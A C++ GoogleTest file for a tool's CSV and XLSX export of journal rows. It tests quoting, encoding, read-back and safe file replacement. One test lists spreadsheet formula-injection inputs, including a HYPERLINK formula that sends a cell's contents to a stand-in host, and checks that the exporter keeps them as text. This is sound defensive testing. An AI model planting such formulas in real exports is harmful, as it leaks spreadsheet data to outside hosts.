#include <gtest/gtest.h>

#include <sys/stat.h>

#include <algorithm>
#include <cstdio>
#include <ctime>
#include <filesystem>
#include <fstream>
#include <iterator>
#include <string>
#include <vector>

#include "journal/journal.h"
#include "journal/journal_fixture.h"
#include "platform/controls.h"
#include "sheets/export.h"
#include "support/succeeded.h"

namespace marlowen {
namespace {

std::string ReadFile(const std::string& path) {
  std::ifstream in(path, std::ios::binary);
  return {std::istreambuf_iterator<char>(in), std::istreambuf_iterator<char>()};
}

ExportRowSource RowsOf(const std::vector<JournalRow>& rows) {
  return [&rows, next = std::size_t{0}](JournalRow& row) mutable {
    if (next == rows.size()) return false;
    row = rows[next++];
    return true;
  };
}

std::string LocalTime(std::int64_t seconds) {
  const std::time_t at = static_cast<std::time_t>(seconds);
  std::tm local{};
  localtime_r(&at, &local);
  char text[32];
  return std::string(text, std::strftime(text, sizeof text, "%Y-%m-%d %H:%M:%S", &local));
}

// Rows that stress the writers: separators, quotes and line breaks inside cells, Chinese
// IDs and statuses in the local code page, a row never handled.
std::vector<JournalRow> TrickyRows() {
  std::vector<JournalRow> rows(4);
  rows[0] = {"1", "\xD5\xC5\xC8\xFD", "\xCC\xED\xBC\xD3\xB3\xC9\xB9\xA6", "\xB1\xEA\xC7\xA9\xB3\xC9\xB9\xA6",
             "1002", "VIP\xBB\xE1\xD4\xB1", 1765940000, 1};
  rows[1] = {"2", "a,b", "\xCC\xED\xBC\xD3\xCA\xA7\xB0\xDC", "", "", "say \"hi\"", 1765940001, 2};
  rows[1].reason = "\xCC\xD4\xB1\xA6\xBE\xDC\xBE\xF8\xA3\xBA\xCC\xED\xBC\xD3\xBB\xE1\xD4\xB1\xD0\xC5\xCF\xA2\xCA\xA7\xB0\xDC";  // "淘宝拒绝：添加会员信息失败"
  rows[2] = {"3", "line\nbreak", "", "", "", "", 0, 0};
  rows[3] = {"4", "cr\rhere\"", "", "", "", "", 0, 0};
  return rows;
}

using ExportTest = JournalFolder;

TEST_F(ExportTest, CsvIsUtf8WithMarkAndQuotedAsRfc4180) {
  const std::string path = root_ + "/out.csv";
  const std::vector<JournalRow> rows = TrickyRows();
  ASSERT_TRUE(test::Succeeded(ExportResults(path, RowsOf(rows))));
  const std::string expected =
      "\xEF\xBB\xBF"
      "序号,旺旺帐号,添加状态,标签状态,标签,处理时间,原因\r\n"
      "1,张三,添加成功,标签成功,VIP会员," + LocalTime(1765940000) + ",\r\n"
      "2,\"a,b\",添加失败,,\"say \"\"hi\"\"\"," + LocalTime(1765940001) + ",淘宝拒绝：添加会员信息失败\r\n"
      "3,\"line\nbreak\",,,,,\r\n"
      "4,\"cr\rhere\"\"\",,,,,\r\n";
  EXPECT_EQ(ReadFile(path), expected);
}

std::string JsonText(const std::string& text) {
  std::string out = "\"";
  for (const char c : text) {
    switch (c) {
      case '"': out += "\\\""; break;
      case '\\': out += "\\\\"; break;
      case '\n': out += "\\n"; break;
      case '\r': out += "\\r"; break;
      case '\t': out += "\\t"; break;
      default: out += c;
    }
  }
  return out + "\"";
}

std::string ReadXlsxBack(const std::string& path, const std::string& options = "") {
  const std::string command = std::string(MARLOWEN_PYTHON) + " " + MARLOWEN_READ_XLSX + " '" + path + "' " + options;
  std::FILE* pipe = popen(command.c_str(), "r");
  if (pipe == nullptr) return "<no reader>";
  std::string out;
  char buffer[4096];
  for (std::size_t n; (n = std::fread(buffer, 1, sizeof buffer, pipe)) > 0;) out.append(buffer, n);
  return pclose(pipe) == 0 ? out : "<reader failed> " + out;
}

TEST_F(ExportTest, XlsxReadBackByARealReaderMatchesTheRows) {
  const std::string path = root_ + "/out.XLSX";
  const std::vector<JournalRow> rows = TrickyRows();
  ASSERT_TRUE(test::Succeeded(ExportResults(path, RowsOf(rows))));
  EXPECT_EQ(ReadFile(path).substr(0, 2), "PK") << "a workbook, not CSV";
  std::string expected = "[[\"序号\",\"旺旺帐号\",\"添加状态\",\"标签状态\",\"标签\",\"处理时间\",\"原因\"],";
  expected += "[\"1\",\"张三\",\"添加成功\",\"标签成功\",\"VIP会员\"," + JsonText(LocalTime(1765940000)) + ",\"\"],";
  expected += "[\"2\",\"a,b\",\"添加失败\",\"\",\"say \\\"hi\\\"\"," + JsonText(LocalTime(1765940001)) +
              ",\"淘宝拒绝：添加会员信息失败\"],";
  expected += "[\"3\"," + JsonText("line\nbreak") + ",\"\",\"\",\"\",\"\",\"\"],";
  // The workbook format writes a carriage return as the escape _x000D_; Excel turns it
  // back, openpyxl shows the escape as it stands.
  expected += "[\"4\"," + JsonText("cr_x000D_here\"") + ",\"\",\"\",\"\",\"\",\"\"]]";
  EXPECT_EQ(ReadXlsxBack(path), expected);
}

// The window's rows with the tags and times the journal recorded, with or without a
// database behind it.
TEST_F(ExportTest, ListRowsCarryTheJournalsDetails) {
  ListControl list;
  Journal journal(root_ + "/no-such-file/x/../journal.sqlite3");
  ListRecorder recorder(journal, list);
  list.AppendImportedRow({"1", "alice", ""});
  list.AppendImportedRow({"2", "bob", ""});
  list.WriteOutcome({1, 1, RowStep::kMemberUpdate, "failed", {}, "", "refused"});
  list.WriteOutcome({1, 1, RowStep::kMemberGroup, "tagged", {"VIP", "1002"}, "", "refused"});
  const std::int64_t handled = journal.RowDetails(1).handledAt;
  ASSERT_GT(handled, 0);

  const std::string path = root_ + "/list.csv";
  ASSERT_TRUE(test::Succeeded(ExportCsv(path, RowsOfList(list, &journal, list.RowCount()))));
  EXPECT_EQ(ReadFile(path), "\xEF\xBB\xBF序号,旺旺帐号,添加状态,标签状态,标签,处理时间,原因\r\n"
                            "1,alice,,,,,\r\n"
                            "2,bob,failed,tagged,VIP," + LocalTime(handled) + ",refused\r\n");
}

// IDs and tag names are anyone's text: a spreadsheet opening the CSV must never run one as
// a formula, and an ID stays the text it is.
TEST_F(ExportTest, CellsThatReadAsFormulasStayText) {
  struct Case {
    std::string text;
    std::string csvField;  // as the CSV file holds it
  };
  const Case cases[] = {
      {"=HYPERLINK(\"http://x.test/\"&A1,\"click\")", "\"'=HYPERLINK(\"\"http://x.test/\"\"&A1,\"\"click\"\")\""},
      {"+1+1", "'+1+1"},
      {"-2", "'-2"},
      {"@SUM(1)", "'@SUM(1)"},
      {"\tcmd", "'\tcmd"},
      {"\rcmd", "\"'\rcmd\""},
      {"=1,2", "\"'=1,2\""},
      {"0012345", "0012345"},
      {"a=b+c", "a=b+c"},
      {" =1", " =1"},
  };
  std::vector<JournalRow> rows;
  for (const Case& c : cases) {
    JournalRow row;
    row.number = std::to_string(rows.size() + 1);
    row.wangwangId = c.text;
    row.tagName = c.text;
    rows.push_back(row);
  }

  const std::string csv = root_ + "/formulas.csv";
  ASSERT_TRUE(test::Succeeded(ExportResults(csv, RowsOf(rows))));
  std::string expected = "\xEF\xBB\xBF序号,旺旺帐号,添加状态,标签状态,标签,处理时间,原因\r\n";
  for (std::size_t i = 0; i < std::size(cases); ++i) {
    expected += std::to_string(i + 1) + "," + cases[i].csvField + ",,," + cases[i].csvField + ",,\r\n";
  }
  EXPECT_EQ(ReadFile(csv), expected);

  // The workbook: every ID and tag a text cell holding exactly the text, the row number a
  // number.
  const std::string xlsx = root_ + "/formulas.xlsx";
  ASSERT_TRUE(test::Succeeded(ExportResults(xlsx, RowsOf(rows))));
  std::string cells = "[[\"s:序号\",\"s:旺旺帐号\",\"s:添加状态\",\"s:标签状态\",\"s:标签\",\"s:处理时间\",\"s:原因\"]";
  for (std::size_t i = 0; i < std::size(cases); ++i) {
    // The workbook format escapes a carriage return, and openpyxl shows the escape.
    std::string text = cases[i].text;
    if (text[0] == '\r') text.replace(0, 1, "_x000D_");
    const std::string cell = JsonText("s:" + text);
    cells += ",[\"n:" + std::to_string(i + 1) + "\"," + cell + ",\"n:\",\"n:\"," + cell + ",\"n:\",\"n:\"]";
  }
  EXPECT_EQ(ReadXlsxBack(xlsx, "--types"), cells + "]");
}

std::vector<std::string> FolderListing(const std::string& folder) {
  std::vector<std::string> names;
  for (const auto& entry : std::filesystem::directory_iterator(folder)) names.push_back(entry.path().filename());
  std::sort(names.begin(), names.end());
  return names;
}

// What the folder holds after an export over an existing file: the new file in the old
// one's place with the old one's permissions, or, when the export fails, the old file as
// it was; never a partial file beside it.
TEST_F(ExportTest, ExistingFileIsReplacedWholeOrKept) {
  const std::vector<JournalRow> rows = TrickyRows();
  for (const std::string name : {"out.csv", "out.xlsx"}) {
    SCOPED_TRACE(name);
    const std::string folder = root_ + "/" + name + ".folder";
    const std::string target = folder + "/" + name;
    std::filesystem::create_directory(folder);
    {
      std::ofstream(target) << "the last good export";
    }
    std::filesystem::permissions(target, std::filesystem::perms::owner_read | std::filesystem::perms::owner_write);
    ASSERT_TRUE(test::Succeeded(ExportResults(target, RowsOf(rows))));
    EXPECT_EQ(FolderListing(folder), std::vector<std::string>{name});
    EXPECT_NE(ReadFile(target), "the last good export");
    EXPECT_EQ(ReadFile(target).substr(0, 2), name == "out.csv" ? "\xEF\xBB" : "PK");
    EXPECT_EQ(std::filesystem::status(target).permissions(),
              std::filesystem::perms::owner_read | std::filesystem::perms::owner_write);

    // A folder in the target's place cannot be replaced: the export fails at its last
    // step, and what it wrote is gone.
    const std::string blocked = folder + "/blocked";
    std::filesystem::create_directory(blocked);
    {
      std::ofstream(blocked + "/keep") << "kept";
    }
    EXPECT_FALSE(ExportResults(blocked, RowsOf(rows)));
    EXPECT_EQ(FolderListing(folder), (std::vector<std::string>{"blocked", name}));
    EXPECT_EQ(FolderListing(blocked), std::vector<std::string>{"keep"});
  }
}

// A new file is as readable as any file the seller makes (the umask decides); a link
// given as the target stays a link, and the file it points to gets the export.
TEST_F(ExportTest, NewFileFollowsTheUmaskAndALinkStaysALink) {
  const mode_t before = umask(027);
  const std::string fresh = root_ + "/fresh.csv";
  const Result<> exported = ExportResults(fresh, RowsOf(TrickyRows()));
  umask(before);
  ASSERT_TRUE(test::Succeeded(exported));
  using std::filesystem::perms;
  EXPECT_EQ(std::filesystem::status(fresh).permissions(), perms::owner_read | perms::owner_write | perms::group_read);

  const std::string link = root_ + "/link.csv";
  std::filesystem::create_symlink("fresh.csv", link);
  ASSERT_TRUE(test::Succeeded(ExportResults(link, RowsOf({}))));
  EXPECT_TRUE(std::filesystem::is_symlink(link));
  EXPECT_EQ(ReadFile(fresh), "\xEF\xBB\xBF序号,旺旺帐号,添加状态,标签状态,标签,处理时间,原因\r\n");
}

// Rows that stop coming part of the way (the record could not be read) make no file: the
// one the seller had at that name stays as it was, and the source's reason is the answer.
TEST_F(ExportTest, RowsThatFailPartOfTheWayLeaveTheOldFile) {
  const std::vector<JournalRow> rows = TrickyRows();
  for (const std::string& path : {root_ + "/kept.csv", root_ + "/kept.xlsx"}) {
    { std::ofstream(path, std::ios::binary) << "the seller's own"; }
    const auto files = [this] { return std::distance(std::filesystem::directory_iterator(root_), {}); };
    const auto before = files();
    const ExportRowSource all = RowsOf(rows);
    int given = 0;
    const Result<> exported = ExportResults(
        path, [&](JournalRow& row) { return ++given < 2 && all(row); }, [] { return std::string("无法读取任务记录"); });
    ASSERT_FALSE(exported) << path;
    EXPECT_EQ(exported.error(), "无法读取任务记录") << path;
    EXPECT_EQ(ReadFile(path), "the seller's own") << path;
    EXPECT_EQ(files(), before) << path << ": a new file was left beside it";
  }
}

TEST_F(ExportTest, UnwritableTargetSaysWhy) {
  const std::vector<JournalRow> rows = TrickyRows();
  for (const std::string& path : {root_ + "/missing/out.csv", root_ + "/missing/out.xlsx"}) {
    const Result<> exported = ExportResults(path, RowsOf(rows));
    ASSERT_FALSE(exported) << path;
    EXPECT_NE(exported.error().find("missing"), std::string::npos) << path << ": " << exported.error();
  }
}

}  // namespace
}  // namespace marlowen
